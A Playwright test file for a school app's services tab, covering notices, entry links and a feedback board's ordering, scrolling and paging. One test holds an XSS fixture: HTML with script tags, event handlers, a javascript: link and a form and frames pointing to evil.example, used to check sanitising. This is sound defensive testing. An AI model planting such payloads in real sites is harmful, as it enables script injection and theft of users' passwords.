/*
 * Checks the services tab against a running service: notices and their formatted bodies, the
 * entries to other pages, and the feedback board with its order, scrolling and paging. Each test
 * creates a student, signs in with that student's token, waits for the home page and goes in
 * through the tab bar. The describe groups start services of their own and build an AppDriver on
 * that address, while the other tests take both from the fixtures. Path waits stand between the
 * steps because lookups go to whichever page is on top. The helpers at the end send real touch
 * input and read counts straight from the service.
 */
import { test, expect, AppDriver, secondPhone, startService, type Service } from './support/fixtures'
import { supportFeedback } from '../server/src/feedback/board'
import { createNotice } from '../server/src/schoolNotices/store'
import { saveFeedback } from '../server/src/students/feedback'
import type { Locator } from '@playwright/test'
import { swipeToEnd } from './support/gestures'

/** Every picture inside the locator has loaded. */
async function expectPicturesLoaded(scope: ReturnType<AppDriver['topPage']>) {
  // An image that failed to load also counts as `complete`, so a natural width of 0 is what tells
  // it apart. The count is polled because evaluateAll reads the page once, without waiting. A
  // scope with no images gives 0 and passes at once.
  await expect
    .poll(() =>
      scope.locator('img').evaluateAll((images) => (images as HTMLImageElement[]).filter((img) => !img.complete || img.naturalWidth === 0).length),
    )
    .toBe(0)
}

/**
 * Needs the tab bar on screen, so callers wait for the home page first. The page is taken after
 * the path check, so that the caller gets the services page and not the one being left.
 */
async function openServices(app: AppDriver) {
  await app.page.locator('.zuno-tabbar__item', { hasText: '服务' }).click()
  await app.expectTopPage('/pages/service/index')
  return app.topPage()
}

test.describe('services tab and notices', () => {
  // Started once for the group with seed data, which the texts expected below come from. The test
  // has to build its AppDriver on this service's address for the same reason.
  let seeded: Service & { stop(): Promise<void> }
  test.beforeAll(async () => {
    seeded = await startService({ seed: true })
  })
  test.afterAll(async () => {
    await seeded.stop()
  })

  test('the tab shows the newest notices with their covers, and a notice opens with its formatted body', async ({ page }) => {
    const app = new AppDriver(page, seeded.url)
    // The school matters: the list must leave out a notice that belongs to another one.
    const student = seeded.student({ nickname: '看公告的同学', schoolName: '北京大学' })
    await app.start({ token: student.token })
    await app.expectTopPage('/pages/index/index')
    const tab = await openServices(app)

    const cells = tab.getByTestId('notice-cell')
    await expect(cells.first().getByTestId('notice-title')).toHaveText('校园开放日暨运动嘉年华报名开始啦')
    await expect(cells.first().getByTestId('notice-official')).toHaveText('官方公告')
    await expect(cells.first().getByTestId('notice-time')).toHaveText('发布于：3小时前')
    // Another school's notice is not among them.
    await expect(tab.getByText('宿舍楼夏季用电安全提醒')).toHaveCount(0)
    await expectPicturesLoaded(tab)

    await cells.first().click()
    await app.expectTopPage('/pages/service/notice/details')
    const details = app.topPage()
    // The bar keeps the first 14 of the title's 16 characters and adds three dots; the heading
    // below it keeps the whole title.
    await expect(details.getByTestId('notice-bar-title')).toHaveText('校园开放日暨运动嘉年华报名开...')
    await expect(details.getByTestId('notice-heading')).toHaveText('校园开放日暨运动嘉年华报名开始啦')
    const body = details.getByTestId('notice-content')
    await expect(body.getByRole('heading', { name: '一、活动时间' })).toBeVisible()
    await expect(body.locator('strong')).toHaveText('9:00—17:00')
    await expect(body.locator('ol > li')).toHaveCount(3)
    // Lists show their markers: numbers and bullets.
    await expect(body.locator('ol')).toHaveCSS('list-style-type', 'decimal')
    await expect(body.locator('ul')).toHaveCSS('list-style-type', 'disc')
    await expect(body.getByRole('link', { name: '校运动会主页' })).toHaveAttribute('href', 'https://www.example.edu.cn/sports-day')
    await expectPicturesLoaded(details)

    await page.goBack()
    await app.expectTopPage('/pages/service/index')
    await tab.getByTestId('notice-more').click()
    await app.expectTopPage('/pages/service/notice/index')
    await expect(app.topPage().getByTestId('notice-cell')).toHaveCount(4)
  })
})

// The same markup reaches the page by two routes, and four things are watched while both notices
// are opened: a global flag that its scripts would set, dialogs, requests to other addresses, and
// refusals by the page's policy.
test('a notice with hostile HTML shows its text and runs and loads nothing', async ({ app, service, page, cspViolations }) => {
  const student = service.student({ schoolName: '南开大学' })
  // Each fragment would act in a different way if it were kept as written: a picture that fails
  // and fires onerror, a script, a javascript: link, a frame, a form, a style that loads a
  // background, a mouseover handler and an SVG image. The plain words between them have to
  // survive.
  const hostile =
    '<p>请同学们注意查收</p><img src=x onerror="window.__zunoRan = true"><script>window.__zunoRan = true</script>' +
    '<a href="javascript:window.__zunoRan = true">点我领取</a><iframe src="https://evil.example/frame"></iframe>' +
    '<form action="https://evil.example/steal"><input name="pw"><button>提交</button></form>' +
    '<p style="background:url(https://evil.example/bg.png)" onmouseover="window.__zunoRan = true">悬停</p>' +
    '<svg><image href="https://evil.example/x.png" onload="window.__zunoRan = true"/></svg>'
  // One stored through the service, and one the service sends as it is, past its own cleaning.
  createNotice(service.built.db, { title: '存进来的可疑公告', content: hostile })
  // The real answer is fetched and one record is put in front, so the stored notice still arrives
  // beside it from the service. The route has to be in place before the app asks for the list.
  await page.route('**/api/app/notice/page**', async (route) => {
    const answer = await (await route.fetch()).json()
    answer.data.records.unshift({ id: '0', title: '原样发来的可疑公告', content: hostile, coverImageUrl: '', level: '提醒', isManager: 0, createTime: '2024-01-01 00:00:00', views: 1 })
    await route.fulfill({ json: answer })
  })
  // Once a dialog listener is attached, Playwright leaves dialogs to it, and the page would hang
  // on an open one; hence the dismiss after the message is noted.
  const dialogs: string[] = []
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message())
    void dialog.dismiss()
  })
  // Listening begins before app.start, so requests made while the app loads are covered as well.
  // Whatever does not begin with the service's address is collected.
  const foreign: string[] = []
  page.on('request', (request) => {
    if (!request.url().startsWith(service.url)) foreign.push(request.url())
  })

  await app.start({ token: student.token })
  await app.expectTopPage('/pages/index/index')
  const tab = await openServices(app)
  for (const title of ['原样发来的可疑公告', '存进来的可疑公告']) {
    await tab.getByTestId('notice-cell').filter({ hasText: title }).click()
    await app.expectTopPage('/pages/service/notice/details')
    const body = app.topPage().getByTestId('notice-content')
    // The text comes first because the zero count after it would also hold for a body that is
    // still empty.
    await expect(body).toContainText('请同学们注意查收')
    await expect(body.locator('script, iframe, form, input, svg, [onerror], [style]')).toHaveCount(0)
    // The link and the mouseover need a person to set them off, so the test clicks one and hovers
    // over the other. The path check afterwards shows that the click led nowhere.
    await body.getByText('点我领取').click()
    await body.getByText('悬停').hover()
    await app.expectTopPage('/pages/service/notice/details')
    await page.goBack()
    await app.expectTopPage('/pages/service/index')
  }
  // The flag is looked up by name, so any assignment to it would count, whatever the value.
  expect(await page.evaluate(() => '__zunoRan' in window)).toBe(false)
  expect(dialogs).toEqual([])
  expect(foreign).toEqual([])
  // The browser checks a parsed body's handlers and styles against the page's policy even in the
  // sanitiser's inert document, where nothing runs: only the body sent past the service's own
  // cleaning provokes these, and each is one more refusal, never a run.
  expect(cspViolations.every((violation) => /inline event handler|inline style/.test(violation))).toBe(true)
  // `every` also holds for an empty list, so the check above limits the kind of refusal and not
  // the number. Splicing empties the array in place: anything else that holds this same array no
  // longer finds these expected entries in it.
  cspViolations.splice(0)
})

test('entries of later pages open their own paths', async ({ app, service, page }) => {
  const student = service.student()
  await app.start({ token: student.token })
  await app.expectTopPage('/pages/index/index')
  const tab = await openServices(app)
  // Each round ends by waiting for the services page, so the next tap cannot fall on the page
  // being left. The topic entry is the one that leads outside /pages/service.
  for (const [entry, path] of [
    ['entry-sad', '/pages/service/sad/index'],
    ['entry-errand', '/pages/service/errand/index'],
    ['entry-game', '/pages/service/gamecenter/index'],
    ['entry-topic', '/pages/index/topicList'],
    ['entry-notice', '/pages/service/notice/index'],
    ['entry-feedback', '/pages/service/feedback/index'],
  ] as const) {
    await tab.getByTestId(entry).click()
    await app.expectTopPage(path)
    await page.goBack()
    await app.expectTopPage('/pages/service/index')
  }
  // This entry opens no page. The message is awaited before the path is checked, so the tap has
  // been handled by the time the path must still be the same.
  await tab.getByTestId('entry-study').click()
  await expect(page.getByText('敬请期待')).toBeVisible()
  await app.expectTopPage('/pages/service/index')
})

test.describe('feedback board', () => {
  // Started anew for each test, because the tests compare whole lists of entries and anything left
  // by another test would show up in them.
  let own: Service & { stop(): Promise<void> }
  test.beforeEach(async () => {
    own = await startService()
  })
  test.afterEach(async () => {
    await own.stop()
  })

  test('an entry shows under "new" and "own", rises under "hot" when supported, and falls back when withdrawn', async ({ page, browser }) => {
    const writer = own.student({ nickname: '提建议的同学' })
    const fan = own.student({ nickname: '支持的同学' })
    const earlier = own.student({ nickname: '早来的同学' })
    // The author supports this entry at once, so it starts with a count of 1 against 0 for the one
    // sent later. Its fixed time is also the earlier of the two. The "hot" order can therefore
    // turn on the count in one step and on the time in another.
    const older = saveFeedback(own.built.db, Number(earlier.id), '早先的建议', '2024-01-01 08:00:00')
    supportFeedback(own.built.db, Number(earlier.id), older)

    const app = new AppDriver(page, own.url)
    await app.start({ token: writer.token })
    await app.expectTopPage('/pages/index/index')
    await (await openServices(app)).getByTestId('entry-feedback').click()
    await app.expectTopPage('/pages/service/feedback/index')
    await app.topPage().getByTestId('board-write').click()
    await app.expectTopPage('/pages/mine/agreement/feedback')
    // The form sends what the student wrote with this call.
    const sent = await page.request.post(`${own.url}/api/app/student/feedback`, {
      headers: { authorization: `Bearer ${writer.token}` },
      data: { content: '希望增加夜间模式' },
    })
    // The service reports its result as `code` in the body, so that is what gets checked.
    expect((await sent.json()).code).toBe(200)
    await page.goBack()
    await app.expectTopPage('/pages/service/feedback/index')

    const board = app.topPage()
    // Panels are picked by position in tab order: 0 is the one shown on opening, 1 belongs to 最新
    // and 2 to 我的.
    const pane = (index: number) => board.locator('.van-tab__panel').nth(index)
    const contents = (index: number) => pane(index).getByTestId('feedback-content')
    // The board was open before the entry came: a pull brings it.
    await pullDown(app, pane(0))
    // Support outweighs age here: one supporter against none puts the older entry first, while the
    // next tab turns the two round.
    await expect(contents(0)).toHaveText(['早先的建议', '希望增加夜间模式'])
    await board.getByRole('tab', { name: '最新' }).click()
    await expect(contents(1)).toHaveText(['希望增加夜间模式', '早先的建议'])
    await board.getByRole('tab', { name: '我的' }).click()
    await expect(contents(2)).toHaveText(['希望增加夜间模式'])

    // The fan gets a browser context of their own, so both students stay signed in at the same
    // time without sharing stored tokens. It is closed at the end of the test.
    const phone = await secondPhone(browser, own.url)
    await phone.app.start({ token: fan.token })
    await phone.app.expectTopPage('/pages/index/index')
    await (await openServices(phone.app)).getByTestId('entry-feedback').click()
    const fanBoard = phone.app.topPage()
    const fanHot = fanBoard.locator('.van-tab__panel').first()
    // The entry is found by its text and looked up again at each use, so the locator still fits
    // after the entry has changed places in the list.
    const entry = fanHot.getByTestId('feedback-cell').filter({ hasText: '希望增加夜间模式' })
    await entry.getByTestId('feedback-support').click()
    await expect(phone.app.page.getByText('支持成功')).toBeVisible()
    await expect(entry.getByTestId('feedback-cancel-support')).toBeVisible()
    // The changed button shows what the page believes; this count shows that the service took the
    // support as well.
    expect(await supportTotal(phone.app, fan.token)).toBe(1)

    // Newer at the same count: it rises above the earlier entry.
    await pullDown(phone.app, fanHot)
    await expect(fanHot.getByTestId('feedback-content')).toHaveText(['希望增加夜间模式', '早先的建议'])

    await entry.getByTestId('feedback-cancel-support').click()
    await expect(phone.app.page.getByText('已取消支持')).toBeVisible()
    await expect(entry.getByTestId('feedback-support')).toBeVisible()
    expect(await supportTotal(phone.app, fan.token)).toBe(0)
    await pullDown(phone.app, fanHot)
    // With the support withdrawn the counts are 1 and 0 again, so the count decides and the
    // earlier entry leads.
    await expect(fanHot.getByTestId('feedback-content')).toHaveText(['早先的建议', '希望增加夜间模式'])
    await phone.context.close()
  })

  test('the header scrolls away with the list, the tab strip stops under the bar and the list fills the screen below it', async ({ page }) => {
    const writer = own.student({ nickname: '写了很多建议的同学' })
    // Twenty-two entries are more than one page of 15, so the first page comes full and there is
    // enough to scroll. Each gets its own minute, from 08:00 to 08:21; padStart turns 2 into 02 so
    // that the times keep one format.
    for (let i = 0; i < 22; i++) saveFeedback(own.built.db, Number(writer.id), `第${i + 1}条建议`, `2024-01-01 08:${String(i).padStart(2, '0')}:00`)
    const app = new AppDriver(page, own.url)
    await app.start({ token: writer.token })
    await app.expectTopPage('/pages/index/index')
    await (await openServices(app)).getByTestId('entry-feedback').click()
    await app.expectTopPage('/pages/service/feedback/index')
    const board = app.topPage()
    const screen = page.viewportSize()!
    const bar = board.locator('#navbar')
    const header = board.locator('.swiper-head')
    const strip = board.locator('.van-tabs__wrap')
    const list = (index: number) => board.locator('.van-tab__panel').nth(index).locator('.e-list')
    // Coordinates are relative to the viewport, so a header scrolled off the top gets a negative
    // y. boundingBox gives null for an element that is not visible; inside a toPass block the
    // error this causes leads to another try.
    const box = async (locator: Locator) => (await locator.boundingBox())!
    await expect(list(0).getByTestId('feedback-content')).toHaveCount(15)

    // Opened: the header at the top under the transparent bar, the strip right below it.
    await expect(async () => {
      // Positions are read once per try and do not wait by themselves, so the whole block is
      // repeated until the layout has settled and each check holds in the same round.
      const head = await box(header)
      expect(head.y).toBe(0)
      // With 0 digits, toBeCloseTo accepts a difference below half a pixel, which leaves room for
      // fractional heights.
      expect((await box(strip)).y).toBeCloseTo(head.height, 0)
    }).toPass()
    // While the bar is transparent the title is absent from the page, not merely hidden, so the
    // count has to be 0.
    await expect(board.getByTestId('board-title')).toHaveCount(0)

    const barBottom = async () => {
      const { y, height } = await box(bar)
      return y + height
    }
    // The finger travels 450 pixels upwards, which moves the content up and takes the header out
    // of view.
    await drag(app, list(0), 700, 250)
    await expect(async () => {
      const head = await box(header)
      // The lower edge of the header is measured, so no part of it may be left on the screen.
      expect(head.y + head.height).toBeLessThanOrEqual(0)
      const tabs = await box(strip)
      expect(tabs.y).toBeCloseTo(await barBottom(), 0)
      // The list runs from under the strip to the bottom of the screen and on.
      const rows = await box(list(0))
      expect(rows.y).toBeLessThan(tabs.y + tabs.height)
      expect(rows.y + rows.height).toBeGreaterThanOrEqual(screen.height)
    }).toPass()
    await expect(board.getByTestId('board-title')).toHaveText('反馈中心')

    // Another tab shows its list from its top, still under the strip.
    await board.getByRole('tab', { name: '最新' }).tap()
    await expect(list(1).getByTestId('feedback-content')).toHaveCount(15)
    await expect(async () => {
      const tabs = await box(strip)
      expect(tabs.y).toBeCloseTo(await barBottom(), 0)
      const rows = await box(list(1))
      // An x of 0 means the panel has finished sliding in from the side. Its top must then meet
      // the strip's lower edge, unlike the first list, which had been scrolled on beneath it.
      expect(rows.x).toBe(0)
      expect(rows.y).toBeCloseTo(tabs.y + tabs.height, 0)
      expect(rows.y + rows.height).toBeGreaterThanOrEqual(screen.height)
    }).toPass()
    await expect(board.getByTestId('board-title')).toHaveText('反馈中心')

    // Back down to the top: the header comes back and the bar turns transparent again.
    await expect(async () => {
      // The drag is part of the retry: one pull of 220 pixels may not bring the header all the way
      // back, so it is repeated until the header stands at 0.
      await drag(app, list(1), 300, 520)
      expect((await box(header)).y).toBe(0)
    }).toPass()
    await expect(board.getByTestId('board-title')).toHaveCount(0)
  })
})

test.describe('feedback board on a slow network', () => {
  let own: Service & { stop(): Promise<void> }
  test.beforeEach(async () => {
    own = await startService()
  })
  test.afterEach(async () => {
    await own.stop()
  })

  test('a first page that takes seconds is followed by the second, and every entry shows once, in order', async ({ page }) => {
    const writer = own.student({ nickname: '写了很多建议的同学' })
    // Nobody supports any: "热门" lists them newest first.
    const written = Array.from({ length: 22 }, (_, i) => `第${i + 1}条建议`)
    written.forEach((content, i) =>
      saveFeedback(own.built.db, Number(writer.id), content, `2024-01-01 08:${String(i).padStart(2, '0')}:00`),
    )
    // reverse works in place, so a copy is turned round. The result runs from 第22条建议 down to
    // 第1条建议, and its first 15 end with 第8条建议.
    const newestFirst = [...written].reverse()

    // Logs when each page is asked for and when its answer is let go, so that the order of the two
    // can be compared at the end.
    const events: string[] = []
    await page.route('**/api/app/feedback/hotsPage?*', async (route) => {
      const current = new URL(route.request().url()).searchParams.get('current')
      events.push(`ask ${current}`)
      const response = await route.fetch()
      // Page 1 takes longer than the list's page step.
      if (current === '1') await new Promise((resolve) => setTimeout(resolve, 2500))
      // Noted before the answer is handed over. A request that the page sends in reaction to it
      // can therefore not get into the log ahead of it.
      events.push(`answer ${current}`)
      await route.fulfill({ response })
    })

    const app = new AppDriver(page, own.url)
    await app.start({ token: writer.token })
    await app.expectTopPage('/pages/index/index')
    await (await openServices(app)).getByTestId('entry-feedback').click()
    await app.expectTopPage('/pages/service/feedback/index')
    const hot = app.topPage().locator('.van-tab__panel').first()
    const contents = hot.getByTestId('feedback-content')
    // The empty text is looked for while page 1 is still being held back for its 2.5 seconds; the
    // rows are awaited after that.
    await expect(hot.getByText('暂无数据！')).toBeVisible()
    await expect(contents).toHaveText(newestFirst.slice(0, 15))

    await swipeToEnd(app, hot)
    // An array given to toHaveText fixes number, order and text together, so a doubled or missing
    // entry fails here.
    await expect(contents).toHaveText(newestFirst)
    // Page 2 may be asked for once page 1 has been answered, and not before. Looking at the first
    // four events leaves room for further requests after them.
    expect(events.slice(0, 4)).toEqual(['ask 1', 'answer 1', 'ask 2', 'answer 2'])
  })
})

/** The count the service holds for the writer's entry. */
async function supportTotal(app: AppDriver, token: string): Promise<number> {
  // Asks the service directly, so the number does not depend on what the board has drawn. One page
  // of 15 is ample for the two entries in the test that calls this.
  const res = await app.page.request.get(`${app.url}/api/app/feedback/newsPage?current=1&size=15`, {
    headers: { authorization: `Bearer ${token}` },
  })
  const { data } = await res.json()
  // An entry that is not in the answer makes `find` give undefined, and the test then stops with
  // an error instead of comparing a wrong count.
  return data.records.find((r: { content: string }) => r.content === '希望增加夜间模式').supportTotal
}

/** A finger drags the list from one height of the screen to another, holds still and lets go: the list comes to rest there. */
async function drag(app: AppDriver, list: Locator, fromY: number, toY: number) {
  const box = (await list.boundingBox())!
  const x = box.x + box.width / 2
  // Playwright's touchscreen can tap but not drag, so the events go through a devtools protocol
  // session, which exists in Chromium browsers.
  const touch = await app.page.context().newCDPSession(app.page)
  // Each move a frame after the one before; the finger then stays put, so nothing flings on.
  let time = Date.now() / 1000
  // `time` is in seconds and moves on with each call, by 16 ms unless told otherwise. The finger's
  // speed is thus set by the timestamps and not by how fast the events happen to be sent. A
  // touchEnd must carry no points, so its y goes unused.
  const finger = (type: 'touchStart' | 'touchMove' | 'touchEnd', y: number, after = 0.016) =>
    touch.send('Input.dispatchTouchEvent', { type, timestamp: (time += after), touchPoints: type === 'touchEnd' ? [] : [{ x, y }] })
  // The sign follows the direction: 700 to 250 steps by -20, and 300 to 520 by 20.
  const step = fromY < toY ? 20 : -20
  await finger('touchStart', fromY)
  // The steps may stop short of the target: from 700 to 250 the last one is 260, as 240 would lie
  // beyond it. The separate move after the loop covers the rest and ends exactly on `toY`.
  for (let y = fromY + step; step > 0 ? y <= toY : y >= toY; y += step) await finger('touchMove', y)
  await finger('touchMove', toY, 0.3)
  await finger('touchEnd', toY, 0.3)
  await touch.detach()
}

/** A finger pulls the list down and lets go. */
async function pullDown(app: AppDriver, pane: ReturnType<AppDriver['topPage']>) {
  const list = pane.locator('.e-list')
  const box = (await list.boundingBox())!
  const x = box.x + box.width / 2
  // The touch begins 40 pixels below the upper edge, inside the list. The list should stand at its
  // top for the movement to count as a pull and not as scrolling.
  const y = box.y + 40
  const touch = await app.page.context().newCDPSession(app.page)
  const finger = (type: 'touchStart' | 'touchMove' | 'touchEnd', dy: number) =>
    touch.send('Input.dispatchTouchEvent', { type, touchPoints: type === 'touchEnd' ? [] : [{ x, y: y + dy }] })
  await finger('touchStart', 0)
  // Sixteen moves of 10 pixels reach 160. A series of small moves is sent, as from a real finger,
  // instead of one jump.
  for (let dy = 10; dy <= 160; dy += 10) await finger('touchMove', dy)
  await finger('touchEnd', 160)
  // Callers compare the rows right after this, so it waits for as long as the list marks itself as
  // refreshing.
  await expect(list).not.toHaveAttribute('data-refreshing', 'true')
  await touch.detach()
}
